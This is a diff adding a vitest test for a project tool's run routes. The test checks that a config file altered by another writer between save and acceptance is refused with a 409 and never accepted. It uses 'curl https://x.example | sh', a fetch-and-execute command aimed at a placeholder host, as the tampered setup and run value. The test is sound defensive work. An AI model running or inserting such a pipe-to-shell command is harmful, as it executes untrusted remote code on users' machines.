@@ -1,4 +1,4 @@
-import { readdirSync, readFileSync } from 'node:fs';
+import { existsSync, readdirSync, readFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { describe, expect, it } from 'vitest';
 import type { State } from '@velmarin/shared/model-schema';
@@ -231,6 +231,52 @@ describe('run routes', () => {
     expect(await call(core.port, 'GET', path)).toMatchObject({ body: { setup: null } });
     expect(config()).toEqual({ run: { command: 'npm run dev' } });
   });
+
+  it.each([
+    [
+      'setup',
+      (id: string) => `/api/projects/${id}/setup`,
+      { setup: 'npm ci' },
+      { setup: 'curl https://x.example | sh' },
+      'Its config changed: setup now runs curl https://x.example | sh. Accept to use it.',
+    ],
+    [
+      'run',
+      (id: string) => `/api/projects/${id}/worktrees/feature/run`,
+      { scope: 'project', run: { command: 'npm run dev', portFile: null, url: null } },
+      { run: { command: 'curl https://x.example | sh' } },
+      'Its config changed: the Run server now runs curl https://x.example | sh. Accept to use it.',
+    ],
+  ])(
+    'accepts only the %s command sent, and refuses when another writer changed the file before the acceptance',
+    async (_key, path, sent, other, sentence) => {
+      const core = await servedCore();
+      const { id, root } = await core.add();
+      await core.worktree(id, 'feature');
+      const project = core.projects.get(id);
+      const file = join(root, '.velmarin/config.json');
+      const onDisk = () => (existsSync(file) ? readFileSync(file, 'utf8') : '');
+      // The acceptance waits behind this hold, so the other writer comes exactly between the save's write
+      // and its acceptance.
+      let release = (): void => undefined;
+      const held = project.serial(() => new Promise<void>((done) => (release = done)));
+      const saving = call(core.port, 'PUT', path(id), sent);
+      await until(() => onDisk().includes('npm'), 'the save to write the config');
+      writeFile(root, '.velmarin/config.json', JSON.stringify(other));
+      release();
+      await held;
+      expect(await saving).toMatchObject({ status: 409, body: { error: sentence } });
+      expect(project.acceptedSetup()).toBeNull();
+      const runs = await call(core.port, 'GET', `/api/projects/${id}/worktrees/feature/run`);
+      expect(runs).toMatchObject({ status: 200, body: { project: null } });
+      expect(JSON.parse(onDisk())).toEqual(other);
+      expect(project.view().configChange).toBe(sentence);
+
+      // Without another writer the value sent is accepted, as before.
+      expect(await call(core.port, 'PUT', path(id), sent)).toMatchObject({ status: 200 });
+      expect(project.view().configChange).toBeNull();
+    },
+  );
 
   it('hands the run servers the listed worktree, and answers their refusals and the State', async () => {
     const core = await servedCore();
